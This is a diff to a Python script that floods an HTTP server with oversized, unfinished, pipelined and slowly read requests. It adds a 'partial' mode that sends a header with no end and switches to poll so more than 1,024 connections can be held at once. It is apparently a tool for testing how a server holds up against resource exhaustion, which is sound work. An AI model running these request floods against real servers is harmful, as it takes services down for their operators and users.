@@ -19,7 +19,7 @@
       comes), unfinished (1 MiB of header without its end), accept (a
       960 KiB "Accept: *,*,..." scrape, again and again, replies read),
       noread (a scrape whose reply is never read), pipeline (1,500 pipelined
-      "GET /", never read), trickle (a scrape whose reply is read 6 KB every
+      "GET /", never read), partial (a header that never ends), trickle (a scrape whose reply is read 6 KB every
       20 s; prints the seconds until the server closed it)
 """
 import collections
@@ -175,6 +175,8 @@ def attack_request(kind):
     if kind == "accept":
         # In fields of 64 KiB, the most one field may hold.
         return host + (b"Accept: " + b"*," * 32000 + b"*\r\n") * 15 + b"\r\n"
+    if kind == "partial":
+        return host
     if kind in ("noread", "trickle"):
         return host + b"\r\n"
     if kind == "pipeline":
@@ -209,21 +211,36 @@ def attack(kind, n, secs):
     heads = {}
     end = time.monotonic() + secs
     next_trickle = time.monotonic()
+    reads = kind in ("accept", "trickle", "fields", "bigheader", "unfinished", "partial")
     while time.monotonic() < end and conns:
         sending = [s for s, left in conns.items() if len(left)]
         if not sending and not ready:
             print("ready", len(conns), flush=True)
             ready = True
-        r, w, _ = select.select(list(conns), sending, [], 0.5)
+        # poll, not select: there may be more than 1,024 descriptors.
+        poller = select.poll()
+        by_fd = {}
+        reading = kind == "accept" or (kind == "trickle" and time.monotonic() >= next_trickle)
+        read_now = reads and (kind != "trickle" or reading)
+        for s, left in conns.items():
+            events = (select.POLLIN if read_now else 0) | (select.POLLOUT if len(left) else 0)
+            if events:
+                poller.register(s, events)
+                by_fd[s.fileno()] = s
+        r, w = [], []
+        for fd, ev in poller.poll(500) if by_fd else time.sleep(0.5) or []:
+            if ev & select.POLLOUT:
+                w.append(by_fd[fd])
+            if ev & (select.POLLIN | select.POLLHUP | select.POLLERR):
+                r.append(by_fd[fd])
         for s in w:
             try:
                 k = s.send(conns[s][:262144])
                 conns[s] = conns[s][k:]
             except OSError:
-                pass
-        reading = kind == "accept" or (kind == "trickle" and time.monotonic() >= next_trickle)
+                conns[s] = conns[s][:0]  # refused and closed: read what came, if reading
         for s in r:
-            if not reading and kind not in ("fields", "bigheader", "unfinished"):
+            if s not in conns:
                 continue
             try:
                 data = s.recv(6000 if kind == "trickle" else 65536)
